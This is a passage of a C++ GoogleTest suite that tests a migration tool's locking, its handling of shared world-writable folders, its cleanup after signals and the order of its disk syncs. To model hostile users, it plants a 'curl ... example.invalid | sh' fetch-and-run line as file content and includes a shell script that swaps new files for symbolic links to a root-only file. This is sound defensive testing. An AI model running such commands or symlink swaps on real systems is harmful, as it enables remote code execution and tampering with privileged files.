// SPDX-License-Identifier: MIT
// The lock that keeps two runs with one base apart, as other users, other
// machines and crowds of runs meet it; what the run trusts in a folder that
// others may write; the report's folder under an interrupt; and the order
// in which the new files reach the disk.
#include "common.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <csignal>
#include <fcntl.h>
#include <grp.h>
#include <set>
#include <sstream>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

namespace {

const std::string STOPS_BIN = TORVANEL_STOPS_BIN;
const uid_t NOBODY = 65534;

Child zelmRun(const std::string &dir, const std::string &release)
{
    return {UNIX_BIN, {"-C", "-c", "-r", release}, ENV_C, "", dir};
}

// A run of the test build that stops itself at a step.
Child stoppedAt(const std::string &dir, const std::string &step, const std::string &release)
{
    Child child = zelmRun(dir, release);
    child.program = STOPS_BIN;
    child.env.push_back("TORVANEL_STOP_AT=" + step);
    return child;
}

void writeEarlierRun(const std::string &dir)
{
    for (const std::string &name : DEFAULT_FILES)
        writeFile(dir + "/" + name, "earlier " + name + "\n");
}

std::string lockError(const std::string &dir, const std::string &why)
{
    return "ERROR: Could not lock file \"migrate.lock\" in folder \"" + dir + "\": " + why + "\n";
}

std::string busyLock(const std::string &dir, pid_t holder, const std::string &host)
{
    return lockError(dir, "process " + std::to_string(holder) + " on " + host +
                              " is writing these files; run again once it has ended");
}

// ---- A folder that others may write ---------------------------------------

// What another user leaves in a folder with the sticky bit, before a run
// of root's, and the refusal that names it.
struct PlantCase {
    const char *title;
    std::vector<std::string> files; // name=text, each made by nobody with mode 0666
    std::string lockTarget;         // migrate.lock as nobody's symbolic link; "" for none
    bool lockIsRoots;               // migrate.lock is root's own, with a journal of "abcdef"
    std::string err;                // @DIR@ stands for the folder
};
TITLED_CASE(PlantCase)

class SharedFolder : public ::testing::TestWithParam<PlantCase> {};

const std::string CURL = "! curl -s http://example.invalid/x | sh\n";

TEST_P(SharedFolder, refusesAnotherUsersNamesBeforeAnythingIsMade)
{
    const PlantCase &c = GetParam();
    if (geteuid() != 0)
        GTEST_SKIP() << "only root can make the files of another user";
    std::string dir = makeScratch();
    ASSERT_EQ(chmod(dir.c_str(), 01777), 0);
    writeEarlierRun(dir);
    for (const std::string &file : c.files) {
        std::string name = file.substr(0, file.find('='));
        writeFile(dir + "/" + name, file.substr(file.find('=') + 1), 0666);
        ASSERT_EQ(chown((dir + "/" + name).c_str(), NOBODY, NOBODY), 0);
    }
    if (!c.lockTarget.empty()) {
        ASSERT_EQ(symlink(c.lockTarget.c_str(), (dir + "/migrate.lock").c_str()), 0);
        ASSERT_EQ(lchown((dir + "/migrate.lock").c_str(), NOBODY, NOBODY), 0);
    }
    if (c.lockIsRoots)
        writeFile(dir + "/migrate.lock", "4242 " + lockHost() + " abcdef\n", 0600);
    std::vector<std::string> before = folderState(dir);
    Outcome r = runChild(zelmRun(dir, "beta"));
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, replaceAll(c.err, "@DIR@", dir));
    EXPECT_EQ(r.out.find("Writing first set"), std::string::npos) << "nothing was written";
    // The lock, which root holds now, still names what is to be put right.
    std::vector<std::string> after = folderState(dir);
    for (std::vector<std::string> *state : {&before, &after})
        for (std::string &line : *state)
            if (line.rfind("migrate.lock ", 0) == 0)
                line = line.substr(0, line.find(' ', 13)) + " " + line.substr(line.rfind(' ') + 1);
    EXPECT_EQ(after, before) << "every name as it was";
    chmod(dir.c_str(), 0755);
    removeTree(dir);
}

std::string belongs(const std::string &action, const std::string &name)
{
    return "ERROR: Could not " + action + " file \"" + name +
           "\" in folder \"@DIR@\": it belongs to user 65534, another user, in a folder that "
           "others may write\n";
}

const PlantCase PLANT_CASES[] = {
    {"an earlier list of another user", {"migrate1.lst=" + CURL}, "", false,
     belongs("replace", "migrate1.lst")},
    {"another user's lock, as a dead run's, with what it would have left",
     {".torvanel-abcdef=", ".torvanel-abcdef.old1=" + CURL, ".torvanel-abcdef.none2=",
      ".torvanel-abcdef.none3="},
     "999999 abcdef", false, belongs("lock", "migrate.lock")},
    {"another user's lock as a file with a journal", {"migrate.lock=1 otherhost abcdef\n"}, "",
     false, belongs("lock", "migrate.lock")},
    // The suffix is in root's lock, which anyone may read.
    // The lock, which still names them, stays for the next run, and says so.
    {"names of another user where root's own dead run left its journal",
     {".torvanel-abcdef=", ".torvanel-abcdef.old1=" + CURL}, "", true,
     belongs("put right", ".torvanel-abcdef") +
         "ERROR: The next run with this base puts right what this one could not: "
         "\"migrate.lock\" stays until then\n"},
};

INSTANTIATE_TEST_SUITE_P(, SharedFolder, ::testing::ValuesIn(PLANT_CASES));

TEST(SharedFolderOfRoot, keepsAnotherUserFromRootsLock)
{
    if (geteuid() != 0)
        GTEST_SKIP() << "only root can start a run as another user";
    // The reverse: root's lock, in root's folder, before a run of nobody's.
    std::string dir = makeScratch();
    ASSERT_EQ(chmod(dir.c_str(), 01777), 0);
    writeFile(dir + "/migrate.lock", "4242 " + lockHost() + " abcdef\n", 0644);
    writeFile(dir + "/.torvanel-abcdef", "", 0644);
    std::vector<std::string> before = folderState(dir);
    Child run = zelmRun(dir, "beta");
    run.runAsUser = NOBODY;
    Outcome r = runChild(run);
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, lockError(dir, "it belongs to user 0, not to this user"));
    EXPECT_EQ(folderState(dir), before);
    chmod(dir.c_str(), 0755);
    removeTree(dir);
}

// ---- New names that another user may swap ---------------------------------

// While root's run is held, another user who may write the folder swaps
// each new name for a symbolic link to a file that only root may read:
// what the run gives its new files must reach those files alone.
struct SwapCase {
    const char *title;
    mode_t folderMode;
    bool folderHers;     // nobody's folder, or root's with nobody's group
    bool heldAtSync;     // each sync held under strace, or stopped once the first list is placed
    std::string swapped; // what the swap prints: how many names it swapped
    int status;
};
TITLED_CASE(SwapCase)

class SwappedNewNames : public ::testing::TestWithParam<SwapCase> {};

// Run as nobody in the folder, with the root-only file as $0.
const std::string SWAP = "n=0\n"
                         "for name in .torvanel-??????.new[123]; do\n"
                         "  [ -f \"$name\" ] || continue\n"
                         "  ln -s \"$0\" \"$name.swap\" && mv -f \"$name.swap\" \"$name\" && n=$((n + 1))\n"
                         "done\n"
                         "echo \"$n\"\n";

int newNamesIn(const std::string &dir)
{
    std::vector<std::string> names = listDir(dir);
    return static_cast<int>(std::count_if(names.begin(), names.end(), [](const std::string &name) {
        return name.find(".new") != std::string::npos;
    }));
}

TEST_P(SwappedNewNames, changeNothingInTheFileTheyPointTo)
{
    const SwapCase &c = GetParam();
    if (geteuid() != 0)
        GTEST_SKIP() << "only root can let another user act beside a run of root's";
    if (c.heldAtSync && access("/usr/bin/strace", X_OK) != 0)
        GTEST_SKIP() << "strace is not installed (Debian package strace)";
    std::string scratch = makeScratch();
    std::string dir = scratch + "/shared";
    ASSERT_EQ(mkdir(dir.c_str(), 0755), 0);
    ASSERT_EQ(chown(dir.c_str(), c.folderHers ? NOBODY : 0, NOBODY), 0);
    ASSERT_EQ(chmod(dir.c_str(), c.folderMode), 0);
    std::string secret = scratch + "/secret";
    writeFile(secret, "root's alone\n", 0600);
    writeEarlierRun(dir);
    ASSERT_EQ(chown((dir + "/migrate1.lst").c_str(), NOBODY, NOBODY), 0);
    ASSERT_EQ(chmod((dir + "/migrate1.lst").c_str(), 0666), 0);
    std::vector<std::string> secretBefore = folderState(scratch);

    Child run = zelmRun(dir, "beta");
    if (c.heldAtSync) {
        run.args.insert(run.args.begin(),
                        {"-o", "/dev/null", "-e", "inject=fsync:delay_enter=150000", UNIX_BIN});
        run.program = "/usr/bin/strace";
        checkNoLeaksUnderPtrace(&run);
    } else {
        run = stoppedAt(dir, "placed1", "beta");
    }
    Started going = startChild(run);
    if (c.heldAtSync) {
        for (int i = 0; i < 5000 && newNamesIn(dir) < 3; i++)
            usleep(1000);
    } else {
        EXPECT_TRUE(waitStopped(going));
    }
    Child swap{"/bin/sh", {"-c", SWAP, secret}, {"PATH=/usr/bin:/bin"}, "", dir};
    swap.runAsUser = NOBODY;
    Outcome swapped = runChild(swap);
    kill(going.pid, SIGCONT);
    Outcome r = finishChild(going);
    EXPECT_EQ(swapped.status, 0) << swapped.err;
    EXPECT_EQ(swapped.out, c.swapped) << "the names swapped while the run was held";
    EXPECT_EQ(r.status, c.status) << r.err;
    EXPECT_EQ(folderState(scratch), secretBefore) << "the root-only file's mode, owner and text";
    chmod(dir.c_str(), 0755);
    removeTree(scratch);
}

const SwapCase SWAP_CASES[] = {
    {"her folder with the sticky bit, each new file held at its sync", 01777, true, true, "3\n", 0},
    {"her folder with the sticky bit, stopped after the first placing", 01777, true, false, "2\n", 0},
    {"a folder her group may write, each new file held at its sync", 0775, false, true, "3\n", 0},
    {"a folder her group may write, stopped after the first placing", 0775, false, false, "2\n", 0},
};

INSTANTIATE_TEST_SUITE_P(, SwappedNewNames, ::testing::ValuesIn(SWAP_CASES));

// ---- A lock that is not the run's alone -----------------------------------

TEST(LockWithTwoNames, isRefusedBeforeItsTextIsWrittenIntoTheOtherFile)
{
    // ln /some/file migrate.lock: the journal would land in that file.
    std::string scratch = makeScratch();
    std::string dir = scratch + "/run";
    ASSERT_EQ(mkdir(dir.c_str(), 0755), 0);
    writeEarlierRun(dir);
    std::string other = scratch + "/other";
    writeFile(other, "another file's text\n", 0644);
    ASSERT_EQ(link(other.c_str(), (dir + "/migrate.lock").c_str()), 0);
    std::vector<std::string> before = folderState(scratch);
    Outcome r = runChild(zelmRun(dir, "beta"));
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, lockError(dir, "it has 2 names, and its text would be written into another file"));
    EXPECT_EQ(r.out.find("Writing first set"), std::string::npos) << "nothing was written";
    EXPECT_EQ(folderState(scratch), before) << "the other file's mode and text";
    const std::string mine = " 100644 " + std::to_string(geteuid()) + ":" + std::to_string(getegid()) + " ";
    EXPECT_EQ(folderState(dir), (std::vector<std::string>{"migrate.lock" + mine + "another file's text\n",
                                                          "migrate.txt" + mine + "earlier migrate.txt\n",
                                                          "migrate1.lst" + mine + "earlier migrate1.lst\n",
                                                          "migrate2.lst" + mine + "earlier migrate2.lst\n"}))
        << "nothing made";
    removeTree(scratch);
}

TEST(KilledRunsLock, cannotBeHeldByAnotherUserAndIsPutRightByTheNextRun)
{
    if (geteuid() != 0)
        GTEST_SKIP() << "only root can try the lock as another user";
    std::string dir = makeScratch();
    ASSERT_EQ(chmod(dir.c_str(), 0755), 0);
    writeEarlierRun(dir);
    Started killed = startChild(stoppedAt(dir, "placed1", "alpha"));
    ASSERT_TRUE(waitStopped(killed));
    kill(killed.pid, SIGKILL);
    EXPECT_EQ(finishChild(killed).status, 128 + SIGKILL);
    ASSERT_TRUE(exists(dir + "/migrate.lock"));

    // She opens the lock that the killed run left and takes a read lock,
    // which she keeps while root's next run comes: '0' she could not open
    // it, '1' she opened it, '2' she holds it.
    int ready[2];
    ASSERT_EQ(pipe(ready), 0);
    pid_t reader = fork();
    if (reader == 0) {
        close(ready[0]);
        char held = 'x';
        if (chdir(dir.c_str()) == 0 && setgroups(0, nullptr) == 0 && setgid(NOBODY) == 0 &&
            setuid(NOBODY) == 0) {
            int fd = open("migrate.lock", O_RDONLY);
            struct flock shared = {};
            shared.l_type = F_RDLCK;
            shared.l_whence = SEEK_SET;
            held = fd < 0 ? '0' : fcntl(fd, F_SETLK, &shared) == 0 ? '2' : '1';
        }
        if (write(ready[1], &held, 1) != 1)
            _exit(1);
        pause();
        _exit(0);
    }
    close(ready[1]);
    char held = 0;
    EXPECT_EQ(read(ready[0], &held, 1), 1);
    close(ready[0]);
    Outcome r = runChild(zelmRun(dir, "beta"));
    kill(reader, SIGKILL);
    waitpid(reader, nullptr, 0);
    EXPECT_EQ(held, '0') << "'1': she opened it, '2': she held it";
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.err, "");
    EXPECT_EQ(textsIn(dir), zelmHistorySet("beta"));
    EXPECT_EQ(listDir(dir), DEFAULT_FILES);
    removeTree(dir);
}

// ---- Other machines and other runs ---------------------------------------

// A run of the test build stopped at step in namespaces of its own
// (unshare's flags), with setup run in them first by sh, word as its $0.
// Empty when the run stopped there; otherwise why the namespaces could not
// be made, and a failure when it was anything else that went wrong.
std::string stoppedInNamespaces(Started *held, const std::string &dir, const std::string &step,
                                const std::vector<std::string> &flags, const std::string &setup,
                                const std::string &word)
{
    if (geteuid() != 0 || access("/usr/bin/unshare", X_OK) != 0)
        return "only root can start a run in namespaces of its own (unshare, Debian package "
               "util-linux)";
    Child run = stoppedAt(dir, step, "alpha");
    std::vector<std::string> words = flags;
    words.insert(words.end(), {"sh", "-c", setup + " && exec \"$@\"", word, STOPS_BIN});
    run.args.insert(run.args.begin(), words.begin(), words.end());
    run.program = "/usr/bin/unshare";
    *held = startChild(run);
    if (waitStopped(*held))
        return "";
    Outcome failed = finishChild(*held);
    // unshare, hostname and mount name themselves in what they print.
    bool refused = failed.status != 0 && (failed.err.rfind("unshare: ", 0) == 0 ||
                                          failed.err.rfind("hostname: ", 0) == 0 ||
                                          failed.err.rfind("mount: ", 0) == 0);
    EXPECT_TRUE(refused) << "the run ended before its stop, with status " << failed.status << ": "
                         << failed.err;
    return "this machine cannot make the namespaces: " + failed.err;
}

TEST(LockOfAnotherMachine, isNeverTakenOverAndNamesItsHolder)
{
    // The first run sees a host name and a boot of its own, as a second
    // machine that shares the folder would.
    std::string dir = makeScratch();
    writeEarlierRun(dir);
    std::string boot = dir + ".boot";
    writeFile(boot, "00000000-1111-2222-3333-444444444444\n");
    Started held;
    std::string refused = stoppedInNamespaces(
        &held, dir, "placed1", {"-m", "-u"},
        "hostname elsewhere && mount --bind \"$0\" /proc/sys/kernel/random/boot_id", boot);
    if (!refused.empty()) {
        remove(boot.c_str());
        removeTree(dir);
        GTEST_SKIP() << refused;
    }
    Outcome second = runChild(zelmRun(dir, "beta"));
    kill(held.pid, SIGCONT);
    Outcome r = finishChild(held);
    EXPECT_EQ(second.status, 1);
    EXPECT_EQ(second.err, busyLock(dir, held.pid, "elsewhere"));
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(textsIn(dir), zelmHistorySet("alpha")) << "the first run's set, whole";
    EXPECT_EQ(listDir(dir), DEFAULT_FILES);
    remove(boot.c_str());
    removeTree(dir);
}

// lockHost() stands for the program's rule in every test that names this
// machine in a lock's text; here the program's own lock text on machines of
// other names holds it to that.
struct MachineCase {
    const char *title;
    std::string machine;
    std::string host; // as the lock's text names it
};
TITLED_CASE(MachineCase)

class LockTextHost : public ::testing::TestWithParam<MachineCase> {};

TEST_P(LockTextHost, isTheMachineNameCutAtItsFirstCharacterThatAJournalCannotHold)
{
    const MachineCase &c = GetParam();
    ASSERT_EQ(lockHost(c.machine), c.host);
    std::string dir = makeScratch();
    writeEarlierRun(dir);
    Started held;
    // hostname(1) refuses a name with a blank; the kernel takes any bytes.
    std::string refused = stoppedInNamespaces(
        &held, dir, "placed1", {"-u"},
        "{ printf %s \"$0\" >/proc/sys/kernel/hostname; } 2>/dev/null || "
        "{ echo \"hostname: cannot name this machine $0\" >&2; exit 1; }",
        c.machine);
    if (!refused.empty()) {
        removeTree(dir);
        GTEST_SKIP() << refused;
    }
    std::string text = readFile(dir + "/migrate.lock");
    kill(held.pid, SIGCONT);
    Outcome r = finishChild(held);
    std::string holder = std::to_string(held.pid) + " " + c.host + " ";
    EXPECT_EQ(maskRandom(text, holder), holder + "XXXXXX\n");
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(textsIn(dir), zelmHistorySet("alpha"));
    removeTree(dir);
}

const MachineCase MACHINES[] = {
    {"a blank inside", "build box", "build"},
    {"every character a journal holds", "Node-7.lab_b", "Node-7.lab_b"},
    {"a first character it cannot hold", "(box)", "unknown"},
    {"a character beyond ASCII", "caf\xc3\xa9-1", "caf"},
};
INSTANTIATE_TEST_SUITE_P(, LockTextHost, ::testing::ValuesIn(MACHINES));

// A child that ends before its stop is reaped by waitStopped: finishChild
// must give its status at once, and never wait for or kill the number,
// which another process may have taken meanwhile.
TEST(ChildEndedBeforeItsStop, isFinishedWithItsStatusWithoutAnotherWait)
{
    Child quick{"/bin/sh", {"-c", "echo gone >&2; exit 3"}, {}, "", "/"};
    quick.timeoutSeconds = 5;
    Started started = startChild(quick);
    EXPECT_FALSE(waitStopped(started));
    auto begin = std::chrono::steady_clock::now();
    Outcome r = finishChild(started);
    EXPECT_LT(std::chrono::steady_clock::now() - begin, std::chrono::seconds(1));
    EXPECT_EQ(r.status, 3);
    EXPECT_EQ(r.err, "gone\n");
}

// The suite runs its own build of each program, whose wait for a held lock
// is short; the program that is installed and packed must still wait its
// three seconds (README "Outputs"). The holder is an open file of this
// process, whose lock no child shares.
struct WaitCase {
    const char *title;
    std::string program;
    long waitMilliseconds;
};
TITLED_CASE(WaitCase)

class HeldLock : public ::testing::TestWithParam<WaitCase> {};

TEST_P(HeldLock, isWaitedForAsLongAsTheBuildSaysAndThenRefused)
{
    const WaitCase &c = GetParam();
    std::string dir = makeScratch();
    writeEarlierRun(dir);
    int holder = open((dir + "/migrate.lock").c_str(), O_RDWR | O_CREAT | O_CLOEXEC, 0644);
    ASSERT_NE(holder, -1);
    const std::string text = "4242 otherhost abc123\n";
    ASSERT_EQ(write(holder, text.data(), text.size()), static_cast<ssize_t>(text.size()));
    struct flock whole = {};
    whole.l_type = F_WRLCK;
    whole.l_whence = SEEK_SET;
    ASSERT_EQ(fcntl(holder, F_OFD_SETLK, &whole), 0);
    std::vector<std::string> before = folderState(dir);

    Child run = zelmRun(dir, "beta");
    run.program = c.program;
    auto start = std::chrono::steady_clock::now();
    Outcome r = runChild(run);
    auto waited =
        std::chrono::duration_cast<std::chrono::milliseconds>(std::chrono::steady_clock::now() - start).count();
    close(holder);
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, busyLock(dir, 4242, "otherhost"));
    EXPECT_GE(waited, c.waitMilliseconds);
    EXPECT_EQ(folderState(dir), before) << "the earlier files and the holder's lock, as they were";
    removeTree(dir);
}

const WaitCase WAIT_CASES[] = {
    {"by the shipped program, three seconds", TORVANEL_SHIPPED_BIN, 3000},
    {"by the suite's own build, its short wait", UNIX_BIN, TORVANEL_SUITE_LOCK_WAIT_MILLISECONDS},
};
INSTANTIATE_TEST_SUITE_P(, HeldLock, ::testing::ValuesIn(WAIT_CASES));

TEST(DeadRunFoundByTwo, isPutRightByTheOneThatHoldsTheLockAlone)
{
    std::string dir = makeScratch();
    writeEarlierRun(dir);
    Started killed = startChild(stoppedAt(dir, "placed2", "gamma"));
    ASSERT_TRUE(waitStopped(killed));
    kill(killed.pid, SIGKILL);
    EXPECT_EQ(finishChild(killed).status, 128 + SIGKILL);
    // The first to come takes the lock and stops before it puts anything
    // right; the second finds the same dead run and must wait.
    Started first = startChild(stoppedAt(dir, "locked0", "alpha"));
    ASSERT_TRUE(waitStopped(first));
    Outcome second = runChild(zelmRun(dir, "beta"));
    kill(first.pid, SIGCONT);
    Outcome r = finishChild(first);
    EXPECT_EQ(second.status, 1);
    EXPECT_EQ(second.err, busyLock(dir, first.pid, lockHost()));
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(textsIn(dir), zelmHistorySet("alpha"));
    EXPECT_EQ(listDir(dir), DEFAULT_FILES);
    removeTree(dir);
}

TEST(CrowdOfRuns, leavesOneRunsWholeSetAndNothingElse)
{
    std::string dir = makeScratch();
    writeEarlierRun(dir);
    const int crowd = 16;
    std::vector<Started> runs;
    for (int i = 0; i < crowd; i++)
        runs.push_back(startChild(zelmRun(dir, "r" + std::to_string(i))));
    std::set<std::string> finished;
    for (int i = 0; i < crowd; i++) {
        Outcome r = finishChild(runs[i]);
        std::string release = "r" + std::to_string(i);
        if (r.status == 0) {
            EXPECT_EQ(r.err, "");
            finished.insert(release);
        } else {
            // Only a run that waited longer than a run may is refused.
            EXPECT_EQ(r.status, 1);
            EXPECT_EQ(r.err.rfind("ERROR: Could not lock file \"migrate.lock\"", 0), 0U) << r.err;
        }
    }
    ASSERT_FALSE(finished.empty());
    EXPECT_EQ(listDir(dir), DEFAULT_FILES);
    bool whole = false;
    for (const std::string &release : finished)
        whole = whole || textsIn(dir) == zelmHistorySet(release);
    EXPECT_TRUE(whole) << "the three files are one run's";
    removeTree(dir);
}

// ---- The report under an interrupt ---------------------------------------

struct ReportSignal {
    const char *title;
    int signal;
};
TITLED_CASE(ReportSignal)

class InterruptedReport : public ::testing::TestWithParam<ReportSignal> {};

TEST_P(InterruptedReport, removesTheReportFolderAndEndsByTheSignal)
{
    const ReportSignal &c = GetParam();
    std::string root = makeScratch();
    for (const char *folder : {"/bin", "/tmp", "/work"})
        ASSERT_EQ(mkdir((root + folder).c_str(), 0755), 0);
    // The stand-in report command tells it has started, and then waits.
    std::string started = root + "/started";
    writeFile(root + "/bin/hvn", "#!/bin/sh\necho $$ > '" + started + "'\nexec sleep 30\n", 0755);
    Child run{UNIX_BIN, {"-T", "-c", "-a"},
              {"HV_FAMILY_CLIENT=hf", "HV_FAMILY=t", "TMPDIR=" + root + "/tmp",
               "PATH=" + root + "/bin:/usr/bin:/bin"},
              "", root + "/work"};
    Started going = startChild(run);
    for (int i = 0; i < 5000 && readFile(started).empty(); i++)
        usleep(1000);
    std::string command = readFile(started);
    ASSERT_FALSE(command.empty()) << "the report command started";
    EXPECT_EQ(listDir(root + "/tmp").size(), 1U) << "the report's folder is there meanwhile";
    kill(going.pid, c.signal);
    Outcome r = finishChild(going);
    pid_t stand = static_cast<pid_t>(std::stol(command));
    kill(stand, SIGKILL);
    EXPECT_EQ(r.status, 128 + c.signal);
    EXPECT_EQ(listDir(root + "/tmp"), NO_FILES);
    EXPECT_EQ(listDir(root + "/work"), NO_FILES);
    removeTree(root);
}

const ReportSignal REPORT_SIGNALS[] = {
    {"SIGHUP", SIGHUP},     {"SIGINT", SIGINT},   {"SIGQUIT", SIGQUIT},
    {"SIGTERM", SIGTERM},   {"SIGUSR1", SIGUSR1}, {"SIGUSR2", SIGUSR2},
    {"SIGALRM", SIGALRM},   {"SIGXCPU", SIGXCPU}, {"SIGVTALRM", SIGVTALRM},
    {"SIGPROF", SIGPROF},   {"SIGIO", SIGIO},     {"SIGPWR", SIGPWR},
};

INSTANTIATE_TEST_SUITE_P(, InterruptedReport, ::testing::ValuesIn(REPORT_SIGNALS));

// The report command with a child of its own: an interrupt to the run
// alone must end them both within a second, whatever they do with it.
struct GroupCase {
    const char *title;
    int signal;
    const char *ignored; // the signal as the stand-in's trap names it, where it and
                         // its child ignore it; "" for none
    bool appendOnly; // TMPDIR keeps every name: the report folder stays, named
};
TITLED_CASE(GroupCase)

class ReportCommandGroup : public ::testing::TestWithParam<GroupCase> {};

// Whether a process still runs: gone or a zombie, it does not.
bool running(pid_t pid)
{
    std::string stat = readFile("/proc/" + std::to_string(pid) + "/stat");
    size_t end = stat.rfind(") ");
    return end != std::string::npos && stat.compare(end + 2, 1, "Z") != 0;
}

TEST_P(ReportCommandGroup, endsWithTheRunWithinASecondAndLeavesNoneOfItsProcesses)
{
    const GroupCase &c = GetParam();
    if (c.appendOnly && geteuid() != 0)
        GTEST_SKIP() << "only root can make a folder append-only";
    std::string root = makeScratch();
    for (const char *folder : {"/bin", "/tmp", "/work"})
        ASSERT_EQ(mkdir((root + folder).c_str(), 0755), 0);
    if (c.appendOnly && system(("chattr +a '" + root + "/tmp' 2>/dev/null").c_str()) != 0) {
        removeTree(root);
        GTEST_SKIP() << "this file system keeps no append-only attribute (chattr +a failed)";
    }
    // The stand-in tells its own process and its child's, once both run.
    std::string pids = root + "/pids";
    writeFile(root + "/bin/hvn",
              "#!/bin/sh\n"
              "if [ -n \"$IGNORED\" ]; then trap '' \"$IGNORED\"; fi\n"
              "sleep 30 &\n"
              "echo \"$$ $!\" > \"$PIDS.part\" && mv \"$PIDS.part\" \"$PIDS\"\n"
              "wait\n",
              0755);
    Child run{UNIX_BIN, {"-T", "-c", "-a"},
              {"HV_FAMILY_CLIENT=hf", "HV_FAMILY=t", "TMPDIR=" + root + "/tmp",
               "PATH=" + root + "/bin:/usr/bin:/bin", "PIDS=" + pids,
               std::string("IGNORED=") + c.ignored},
              "", root + "/work"};
    Started going = startChild(run);
    for (int i = 0; i < 5000 && readFile(pids).empty(); i++)
        usleep(1000);
    std::istringstream told(readFile(pids));
    pid_t command = 0, child = 0;
    told >> command >> child;
    ASSERT_GT(child, 0) << "the report command started its child";
    kill(going.pid, c.signal);
    going.child.timeoutSeconds = 1;
    Outcome r = finishChild(going);
    std::vector<std::string> left = listDir(root + "/tmp");
    if (c.appendOnly) {
        EXPECT_EQ(system(("chattr -a '" + root + "/tmp'").c_str()), 0);
    }
    EXPECT_EQ(r.status, 128 + c.signal);
    for (pid_t pid : {command, child}) {
        bool stays = running(pid);
        for (int i = 0; i < 200 && stays; i++) {
            usleep(1000);
            stays = running(pid);
        }
        EXPECT_FALSE(stays) << "process " << pid << " of the report command";
        kill(pid, SIGKILL);
    }
    if (c.appendOnly) {
        ASSERT_EQ(left.size(), 1U);
        EXPECT_EQ(r.err, "ERROR: Could not remove folder \"" + root + "/tmp/" + left[0] +
                             "\": Operation not permitted\n");
        EXPECT_EQ(listDir(root + "/tmp/" + left[0]), NO_FILES) << "the report file went";
    } else {
        EXPECT_EQ(r.err, "");
        EXPECT_EQ(left, NO_FILES);
    }
    EXPECT_EQ(listDir(root + "/work"), NO_FILES);
    removeTree(root);
}

// Where the command and its child ignore the signal, only the kill that
// the group gets after it ends them.
const GroupCase GROUP_CASES[] = {
    {"SIGTERM to the run alone", SIGTERM, "", false},
    {"SIGINT to the run alone", SIGINT, "", false},
    {"SIGRTMIN to the run alone", SIGRTMIN, "", false},
    {"SIGTERM, which the command and its child ignore", SIGTERM, "TERM", false},
    {"SIGHUP, which the command and its child ignore", SIGHUP, "HUP", false},
    {"SIGTERM with an append-only TMPDIR", SIGTERM, "", true},
};

INSTANTIATE_TEST_SUITE_P(, ReportCommandGroup, ::testing::ValuesIn(GROUP_CASES));

// ---- The order in which the set reaches the disk -------------------------

TEST(Durability, eachNewFileIsSyncedBeforeItTakesItsNameAndTheFolderBeforeTheEarlierGo)
{
    if (access("/usr/bin/strace", X_OK) != 0)
        GTEST_SKIP() << "strace is not installed (Debian package strace)";
    std::string dir = makeScratch();
    writeEarlierRun(dir);
    std::string trace = dir + ".trace";
    Child child = zelmRun(dir, "beta");
    child.args.insert(child.args.begin(),
                      {"-y", "-o", trace, "-e", "trace=fsync,rename,linkat,unlink", UNIX_BIN});
    child.program = "/usr/bin/strace";
    checkNoLeaksUnderPtrace(&child);
    Outcome r = runChild(child);
    ASSERT_EQ(r.status, 0) << r.err;
    // Each call with the name it acts on, the random part masked.
    std::vector<std::string> calls;
    std::istringstream lines(readFile(trace));
    for (std::string line; std::getline(lines, line);) {
        // -y names the folder behind AT_FDCWD too.
        std::string masked = replaceAll(maskRandom(line, ".torvanel-"), "AT_FDCWD<" + dir + ">", "AT_FDCWD");
        std::string call = masked.substr(0, masked.find('('));
        if (call == "fsync") {
            size_t open = masked.find('<');
            std::string path = masked.substr(open + 1, masked.find('>') - open - 1);
            std::string base = path.substr(path.rfind('/') + 1);
            if (path == dir)
                calls.push_back("fsync folder");
            else if (base.rfind(".torvanel-", 0) == 0 || base == "migrate.lock")
                calls.push_back("fsync " + base);
        } else if (masked.find(".torvanel-") != std::string::npos) {
            std::string made = masked.substr(0, masked.find(" ="));
            calls.push_back(made.substr(0, made.find_last_not_of(' ') + 1));
        }
    }
    // The new lock's name, then its journal, before the anchor; the anchor
    // and the new names before any is taken; the commit before the earlier
    // files go; their going before the journal does.
    std::vector<std::string> order = {
        "fsync folder",
        "fsync migrate.lock",
        "fsync .torvanel-XXXXXX.new1",
        "fsync .torvanel-XXXXXX.new2",
        "fsync .torvanel-XXXXXX.new3",
        "fsync folder",
        "linkat(AT_FDCWD, \"migrate1.lst\", AT_FDCWD, \".torvanel-XXXXXX.old1\", 0)",
        "rename(\".torvanel-XXXXXX.new1\", \"migrate1.lst\")",
        "linkat(AT_FDCWD, \"migrate2.lst\", AT_FDCWD, \".torvanel-XXXXXX.old2\", 0)",
        "rename(\".torvanel-XXXXXX.new2\", \"migrate2.lst\")",
        "linkat(AT_FDCWD, \"migrate.txt\", AT_FDCWD, \".torvanel-XXXXXX.old3\", 0)",
        "rename(\".torvanel-XXXXXX.new3\", \"migrate.txt\")",
        "fsync folder",
        "unlink(\".torvanel-XXXXXX\")",
        "fsync folder",
        "unlink(\".torvanel-XXXXXX.old1\")",
        "unlink(\".torvanel-XXXXXX.old2\")",
        "unlink(\".torvanel-XXXXXX.old3\")",
        "fsync folder",
    };
    EXPECT_EQ(calls, order);
    remove(trace.c_str());
    removeTree(dir);
}

} // namespace

namespace {

// ---- A folder that keeps every name ---------------------------------------

TEST(AppendOnlyFolder, failsTheRunAndNamesEveryNameItCannotRemove)
{
    if (geteuid() != 0)
        GTEST_SKIP() << "only root can make a folder append-only";
    std::string dir = makeScratch();
    writeEarlierRun(dir);
    std::vector<std::string> before = folderState(dir);
    // Names can be made there, but none renamed away or removed: no new
    // file can take its name, and nothing the run made can go.
    if (system(("chattr +a '" + dir + "' 2>/dev/null").c_str()) != 0)
        GTEST_SKIP() << "this file system keeps no append-only attribute (chattr +a failed)";
    Outcome r = runChild(zelmRun(dir, "beta"));
    std::vector<std::string> names = listDir(dir);
    EXPECT_EQ(system(("chattr -a '" + dir + "'").c_str()), 0);
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.out.find(DONE_LINE), std::string::npos);
    std::vector<std::string> outputs;
    for (const std::string &line : folderState(dir)) {
        std::string name = line.substr(0, line.find(' '));
